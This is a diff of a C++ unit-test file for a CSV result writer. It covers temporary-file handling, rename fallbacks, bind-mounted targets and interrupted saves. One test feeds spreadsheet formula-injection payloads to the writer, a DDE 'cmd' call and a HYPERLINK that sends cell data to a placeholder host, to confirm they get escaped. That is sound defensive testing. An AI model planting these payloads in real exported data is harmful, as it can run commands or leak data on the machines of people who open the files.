@@ -6,6 +6,8 @@
 #else
 #include <fcntl.h>
 #include <pwd.h>
+#include <sched.h>
+#include <sys/mount.h>
 #include <sys/resource.h>
 #include <sys/syscall.h>
 #include <sys/wait.h>
@@ -15,15 +17,15 @@
 
 #include <atomic>
 #include <csignal>
+#include <cstdarg>
 #include <cstdlib>
 #include <cstring>
 #include <new>
-#include <string>
-#include <vector>
 
 #include <gtest/gtest.h>
 
 #include "collect/collect_error.h"
+#include "collect/result_table.h"
 #include "tests/test_support.h"
 
 #ifndef LOGCOLLECTOR_SANITIZED
@@ -48,9 +50,9 @@ void operator delete(void* block, std::size_t) noexcept { std::free(block); }
 #endif
 
 #ifndef _WIN32
-// Hooks on three calls of the save, armed by the tests below; disarmed,
+// Hooks on four calls of the save, armed by the tests below; disarmed,
 // they do what the system does. Each looks only at the save's temporary
-// files (hidden names beginning with ".lc").
+// files: unnamed ones (O_TMPFILE), and hidden names beginning with ".lc".
 namespace hooks {
 // fchmod records the mode the file had before it and the file's name.
 bool record_modes = false;
@@ -63,6 +65,9 @@ bool record_folder_syncs = false;
 std::vector<std::string> folders_synced;
 // rename fails with this error (0: none).
 int refuse_rename = 0;
+// open refuses unnamed files with this error (0: none), as a file system
+// without them does: the save then names its file from the start.
+int refuse_unnamed = 0;
 
 // The name of the file open as `fd`, without its folder.
 std::string NameOf(int fd) {
@@ -70,10 +75,15 @@ std::string NameOf(int fd) {
   const std::string link = "/proc/self/fd/" + std::to_string(fd);
   const ssize_t length = readlink(link.c_str(), target, sizeof target - 1);
   if (length <= 0) return "";
-  const std::string path(target, static_cast<std::size_t>(length));
+  std::string path(target, static_cast<std::size_t>(length));
+  // An unnamed file shows as "#<inode> (deleted)".
+  constexpr std::string_view kDeleted = " (deleted)";
+  if (path.ends_with(kDeleted)) path.resize(path.size() - kDeleted.size());
   return path.substr(path.rfind('/') + 1);
 }
-bool IsTemporary(const std::string& name) { return name.rfind(".lc", 0) == 0; }
+bool IsTemporary(const std::string& name) {
+  return name.rfind(".lc", 0) == 0 || name.rfind("#", 0) == 0;
+}
 }  // namespace hooks
 
 extern "C" int fchmod(int fd, mode_t mode) noexcept {
@@ -99,6 +109,21 @@ extern "C" int fsync(int fd) {
     hooks::folders_synced.emplace_back(path, length > 0 ? static_cast<std::size_t>(length) : 0);
   }
   return static_cast<int>(syscall(SYS_fsync, fd));
+}
+
+extern "C" int open(const char* path, int flags, ...) {
+  mode_t mode = 0;
+  if ((flags & O_CREAT) != 0 || (flags & O_TMPFILE) == O_TMPFILE) {
+    va_list arguments;
+    va_start(arguments, flags);
+    mode = va_arg(arguments, mode_t);
+    va_end(arguments);
+  }
+  if (hooks::refuse_unnamed != 0 && (flags & O_TMPFILE) == O_TMPFILE) {
+    errno = hooks::refuse_unnamed;
+    return -1;
+  }
+  return static_cast<int>(syscall(SYS_openat, AT_FDCWD, path, flags, mode));
 }
 
 extern "C" int rename(const char* from, const char* to) noexcept {
@@ -195,6 +220,38 @@ TEST(WriteResultFileTest, WritesRowsWithCrLf) {
   WriteResultFile(dir / "empty.csv", Rows{});
   EXPECT_EQ(ReadFile(dir / "empty.csv"), "");
   EXPECT_EQ(FolderEntries(dir.path()), (Rows{"empty.csv", "table.csv"}));
+}
+
+// Texts a spreadsheet would run as formulas get a "'" within their
+// quotes; numbers and every other field keep their bytes.
+TEST(WriteResultFileTest, FormulaSafeFieldsGuardTexts) {
+  struct Case {
+    const char* what;
+    std::string row, guarded;
+  } cases[] = {
+      {"header names",
+       HeaderRow({"=cmd|' /C calc'!A0", "-Rail", "Rail -5V", "@x", "\"=quoted\""}),
+       R"t("Date","CSN#","'=cmd|' /C calc'!A0","'-Rail","Rail -5V","'@x","""=quoted""")t"},
+      {"a date and a CSN",
+       DataRow("=NOW()", R"t(=HYPERLINK("http://x/"&A1,"click"))t", {}),
+       R"t("'=NOW()","'=HYPERLINK(""http://x/""&A1,""click"")")t"},
+      {"numbers stay",
+       DataRow("2024-03-07", "K1", {"-1.5", "+5", "-2E-3", "+.5", "-7.", "-1,5", "5.0", ""}),
+       R"t(2024-03-07,"K1",-1.5,+5,-2E-3,+.5,-7.,"-1,5",5.0,)t"},
+      {"texts that start a formula",
+       DataRow("", "-K1", {"=2*3", "-", "+5V", "@SUM(A1)", "\t=1", "\r=1", "-1e", "--1"}),
+       ",\"'-K1\",\"'=2*3\",\"'-\",\"'+5V\",\"'@SUM(A1)\",\"'\t=1\",\"'\r=1\",\"'-1e\",\"'--1\""},
+      {"texts that do not", DataRow("a=b", "", {" =1", "1-2", "'=x", "\"=x\""}),
+       R"t(a=b,"", =1,1-2,'=x,"""=x""")t"},
+  };
+  for (const Case& c : cases) {
+    TempDir dir;
+    WriteResultFile(dir / "safe.csv", Rows{c.row}, CsvFields::kFormulaSafe);
+    EXPECT_EQ(ReadFile(dir / "safe.csv"), c.guarded + "\r\n") << c.what;
+    // Without the option the table is exactly the rows.
+    WriteResultFile(dir / "exact.csv", Rows{c.row});
+    EXPECT_EQ(ReadFile(dir / "exact.csv"), c.row + "\r\n") << c.what;
+  }
 }
 
 #ifndef _WIN32  // permission bits
@@ -582,6 +639,31 @@ TEST(WriteResultFileTest, NewFileGetsWhatAPlainCreateGives) {
   }
 }
 
+// The save's temporary file as the file system allows: unnamed until it is
+// complete, or named from the start.
+struct TemporaryKind {
+  const char* what;
+  int refuse_unnamed;  // for hooks::refuse_unnamed
+};
+constexpr TemporaryKind kTemporaryKinds[] = {{"unnamed", 0}, {"named", EOPNOTSUPP}};
+
+// Makes the save use that kind of file while it lives.
+class TemporaryKindUsed {
+ public:
+  explicit TemporaryKindUsed(const TemporaryKind& kind) {
+    hooks::refuse_unnamed = kind.refuse_unnamed;
+  }
+  ~TemporaryKindUsed() { hooks::refuse_unnamed = 0; }
+};
+
+// True when the file system of `folder` makes unnamed files.
+bool HasUnnamedFiles(const std::string& folder) {
+  const int fd = open(folder.c_str(), O_TMPFILE | O_WRONLY, 0600);
+  if (fd < 0) return false;
+  close(fd);
+  return true;
+}
+
 TEST(WriteResultFileTest, RenameRefusedRewritesInPlace) {
   struct Case {
     int error;
@@ -591,21 +673,31 @@ TEST(WriteResultFileTest, RenameRefusedRewritesInPlace) {
       // text is written into the target itself.
       {EPERM, "", kTableBytes},
       {EACCES, "", kTableBytes},
+      // The target is a mount point (a single file bound into a container)
+      // or on another file system than its folder.
+      {EBUSY, "", kTableBytes},
+      {EXDEV, "", kTableBytes},
       // Any other failure keeps the old file.
       {EIO, "Cannot create file ", "old\r\n"},
   };
   for (const Case& c : cases) {
-    TempDir dir;
-    const std::string path = dir / "table.csv";
-    WriteFile(path, "old\r\n");
-    const ino_t inode = InodeOf(path);
-    hooks::refuse_rename = c.error;
-    const std::string error = ErrorOf([&] { WriteResultFile(path, kTable); });
-    hooks::refuse_rename = 0;
-    EXPECT_EQ(error, c.outcome.empty() ? "" : c.outcome + path) << c.error;
-    EXPECT_EQ(ReadFile(path), c.content) << c.error;
-    EXPECT_EQ(InodeOf(path), inode) << c.error;
-    EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"}) << c.error;
+    for (const TemporaryKind kind : kTemporaryKinds) {
+      TempDir dir;
+      const std::string path = dir / "table.csv";
+      WriteFile(path, "old\r\n");
+      const ino_t inode = InodeOf(path);
+      hooks::refuse_rename = c.error;
+      const std::string error = ErrorOf([&] {
+        const TemporaryKindUsed used(kind);
+        WriteResultFile(path, kTable);
+      });
+      hooks::refuse_rename = 0;
+      const std::string what = std::to_string(c.error) + ", " + kind.what;
+      EXPECT_EQ(error, c.outcome.empty() ? "" : c.outcome + path) << what;
+      EXPECT_EQ(ReadFile(path), c.content) << what;
+      EXPECT_EQ(InodeOf(path), inode) << what;
+      EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"}) << what;
+    }
   }
 }
 
@@ -625,47 +717,87 @@ TEST(WriteResultFileTest, AReplacementSyncsItsFolderOnce) {
       {"a file that may not be replaced, rewritten in place", false, EPERM, 0},
   };
   for (const Case& c : cases) {
-    TempDir dir;
-    const std::string path = dir / "table.csv";
-    if (std::string(c.what) != "a new file") WriteFile(path, "old\r\n");
-    if (c.linked) MakeHardLink(path, dir / "partner.csv");
-    hooks::folders_synced.clear();
-    hooks::refuse_rename = c.refuse_rename;
-    hooks::record_folder_syncs = true;
-    const std::string error = ErrorOf([&] { WriteResultFile(path, kTable); });
-    hooks::record_folder_syncs = false;
-    hooks::refuse_rename = 0;
-    EXPECT_EQ(error, "") << c.what;
-    EXPECT_EQ(ReadFile(path), kTableBytes) << c.what;
-    EXPECT_EQ(hooks::folders_synced.size(), c.folder_syncs) << c.what;
-    for (const std::string& folder : hooks::folders_synced) {
-      EXPECT_EQ(folder + "/", dir / "") << c.what;
+    for (const TemporaryKind kind : kTemporaryKinds) {
+      const std::string what = std::string(c.what) + ", " + kind.what;
+      TempDir dir;
+      const std::string path = dir / "table.csv";
+      if (std::string(c.what) != "a new file") WriteFile(path, "old\r\n");
+      if (c.linked) MakeHardLink(path, dir / "partner.csv");
+      hooks::folders_synced.clear();
+      hooks::refuse_rename = c.refuse_rename;
+      hooks::record_folder_syncs = true;
+      const std::string error = ErrorOf([&] {
+        const TemporaryKindUsed used(kind);
+        WriteResultFile(path, kTable);
+      });
+      hooks::record_folder_syncs = false;
+      hooks::refuse_rename = 0;
+      EXPECT_EQ(error, "") << what;
+      EXPECT_EQ(ReadFile(path), kTableBytes) << what;
+      EXPECT_EQ(hooks::folders_synced.size(), c.folder_syncs) << what;
+      for (const std::string& folder : hooks::folders_synced) {
+        EXPECT_EQ(folder + "/", dir / "") << what;
+      }
     }
   }
 }
 
-TEST(WriteResultFileTest, TemporaryFileIsPrivateFromTheStart) {
+TEST(WriteResultFileTest, FileMountedOnItsOwnIsRewritten) {
+  // A container given one file of the host (-v host.csv:/out/table.csv):
+  // the file is a mount point, which no rename may replace.
   TempDir dir;
-  WriteFile(dir / "private.csv", "old\r\n");
-  ASSERT_EQ(chmod((dir / "private.csv").c_str(), 0600), 0);
-  const mode_t previous = umask(0);
-  hooks::modes_before.clear();
-  hooks::record_modes = true;
-  WriteResultFile(dir / "private.csv", kTable);
-  WriteResultFile(dir / "new.csv", kTable);
-  hooks::record_modes = false;
-  umask(previous);
-  ASSERT_EQ(hooks::modes_before.size(), 2u);
-  for (const auto& [name, mode] : hooks::modes_before) {
-    EXPECT_EQ(mode, 0600u) << name << " was open to others before its mode was set";
-    EXPECT_LE(name.size(), 20u) << name;
+  const std::string host = dir / "host.csv";
+  const std::string target = dir / "out/table.csv";
+  WriteFile(host, "old\r\n");
+  WriteFile(target, "");
+  const pid_t child = fork();
+  if (child == 0) {
+    // The mount lives in the child's own namespace and goes with it.
+    if (unshare(CLONE_NEWNS) != 0 ||
+        mount(nullptr, "/", nullptr, MS_REC | MS_PRIVATE, nullptr) != 0 ||
+        mount(host.c_str(), target.c_str(), nullptr, MS_BIND, nullptr) != 0) {
+      _exit(77);
+    }
+    const std::string error = ErrorOf([&] { WriteResultFile(target, kTable); });
+    if (!error.empty()) std::fprintf(stderr, "%s\n", error.c_str());
+    _exit(error.empty() ? 0 : 1);
   }
-  EXPECT_NE(hooks::modes_before[0].first, hooks::modes_before[1].first);
-  struct stat info;
-  ASSERT_EQ(stat((dir / "private.csv").c_str(), &info), 0);
-  EXPECT_EQ(info.st_mode & 07777, 0600u);
-  ASSERT_EQ(stat((dir / "new.csv").c_str(), &info), 0);
-  EXPECT_EQ(info.st_mode & 07777, 0666u);
+  int status = 0;
+  ASSERT_EQ(waitpid(child, &status, 0), child);
+  ASSERT_TRUE(WIFEXITED(status));
+  if (WEXITSTATUS(status) == 77) GTEST_SKIP() << "needs the right to bind-mount a file";
+  EXPECT_EQ(WEXITSTATUS(status), 0);
+  EXPECT_EQ(ReadFile(host), kTableBytes);
+  EXPECT_EQ(FolderEntries(dir / "out"), Rows{"table.csv"});
+}
+
+TEST(WriteResultFileTest, TemporaryFileIsPrivateFromTheStart) {
+  for (const TemporaryKind kind : kTemporaryKinds) {
+    TempDir dir;
+    WriteFile(dir / "private.csv", "old\r\n");
+    ASSERT_EQ(chmod((dir / "private.csv").c_str(), 0600), 0);
+    const mode_t previous = umask(0);
+    hooks::modes_before.clear();
+    hooks::record_modes = true;
+    {
+      const TemporaryKindUsed used(kind);
+      WriteResultFile(dir / "private.csv", kTable);
+      WriteResultFile(dir / "new.csv", kTable);
+    }
+    hooks::record_modes = false;
+    umask(previous);
+    ASSERT_EQ(hooks::modes_before.size(), 2u) << kind.what;
+    for (const auto& [name, mode] : hooks::modes_before) {
+      EXPECT_EQ(mode, 0600u) << name << " was open to others before its mode was set";
+      EXPECT_LE(name.size(), 20u) << name;
+    }
+    EXPECT_NE(hooks::modes_before[0].first, hooks::modes_before[1].first) << kind.what;
+    struct stat info;
+    ASSERT_EQ(stat((dir / "private.csv").c_str(), &info), 0);
+    EXPECT_EQ(info.st_mode & 07777, 0600u) << kind.what;
+    ASSERT_EQ(stat((dir / "new.csv").c_str(), &info), 0);
+    EXPECT_EQ(info.st_mode & 07777, 0666u) << kind.what;
+  }
 }
 
 TEST(WriteResultFileTest, NamesTakenAheadDoNotForceTheSaveInPlace) {
@@ -687,40 +819,71 @@ TEST(WriteResultFileTest, NamesTakenAheadDoNotForceTheSaveInPlace) {
   EXPECT_EQ(FolderEntries(dir.path()).size(), 2001u);
 }
 
+// Runs the save of a 2 MB table over `path` in a child, in which the save's
+// fsync raises `signal_number` (possibly ignored by the child) once the
+// text is written; returns the child's wait status.
+int SaveInterrupted(const std::string& path, int signal_number, bool ignored,
+                    const TemporaryKind& kind) {
+  const Rows rows(20000, std::string(100, 'v'));
+  const pid_t child = fork();
+  if (child == 0) {
+    if (ignored) std::signal(signal_number, SIG_IGN);
+    hooks::raise_on_fsync = signal_number;
+    try {
+      const TemporaryKindUsed used(kind);
+      WriteResultFile(path, rows);
+    } catch (...) {
+      _exit(1);
+    }
+    _exit(0);
+  }
+  int status = 0;
+  EXPECT_EQ(waitpid(child, &status, 0), child);
+  return status;
+}
+
 TEST(WriteResultFileTest, InterruptedSaveLeavesNoTemporaryFile) {
   struct Case {
     int signal_number;
     bool ignored;  // the program was started with the signal ignored
   } cases[] = {{SIGINT, false}, {SIGTERM, false}, {SIGHUP, false}, {SIGINT, true}};
   for (const Case& c : cases) {
-    TempDir dir;
-    const std::string path = dir / "table.csv";
-    WriteFile(path, "old\r\n");
-    const Rows rows(20000, std::string(100, 'v'));  // a table of 2 MB
-    const pid_t child = fork();
-    if (child == 0) {
-      if (c.ignored) std::signal(c.signal_number, SIG_IGN);
-      hooks::raise_on_fsync = c.signal_number;
-      try {
-        WriteResultFile(path, rows);
-      } catch (...) {
-        _exit(1);
+    for (const TemporaryKind kind : kTemporaryKinds) {
+      TempDir dir;
+      const std::string path = dir / "table.csv";
+      WriteFile(path, "old\r\n");
+      const int status = SaveInterrupted(path, c.signal_number, c.ignored, kind);
+      const std::string what = std::string(strsignal(c.signal_number)) +
+                               (c.ignored ? ", ignored, " : ", ") + kind.what;
+      if (c.ignored) {
+        EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << what;
+        EXPECT_EQ(ReadFile(path).size(), 20000u * 102) << what;
+      } else {
+        // Ended by the signal itself, as without the save.
+        EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == c.signal_number) << what;
+        EXPECT_EQ(ReadFile(path), "old\r\n") << what;
       }
-      _exit(0);
+      EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"}) << what;
     }
-    int status = 0;
-    ASSERT_EQ(waitpid(child, &status, 0), child);
-    const std::string what =
-        std::string(strsignal(c.signal_number)) + (c.ignored ? ", ignored" : "");
-    if (c.ignored) {
-      EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 0) << what;
-      EXPECT_EQ(ReadFile(path).size(), 20000u * 102) << what;
+  }
+}
+
+// kill -9 (or a power cut) gives no handler a chance: only a file that has
+// no name until it is complete leaves nothing beside the target.
+TEST(WriteResultFileTest, KilledSaveLeavesNothingBesideTheTarget) {
+  for (const bool existing : {true, false}) {
+    TempDir dir;
+    if (!HasUnnamedFiles(dir.path())) GTEST_SKIP() << "the file system has no O_TMPFILE";
+    const std::string path = dir / "table.csv";
+    if (existing) WriteFile(path, "old\r\n");
+    const int status = SaveInterrupted(path, SIGKILL, false, kTemporaryKinds[0]);
+    EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == SIGKILL) << existing;
+    if (existing) {
+      EXPECT_EQ(ReadFile(path), "old\r\n");
+      EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"});
     } else {
-      // Ended by the signal itself, as without the save.
-      EXPECT_TRUE(WIFSIGNALED(status) && WTERMSIG(status) == c.signal_number) << what;
-      EXPECT_EQ(ReadFile(path), "old\r\n") << what;
+      EXPECT_EQ(FolderEntries(dir.path()), Rows{});
     }
-    EXPECT_EQ(FolderEntries(dir.path()), Rows{"table.csv"}) << what;
   }
 }
 
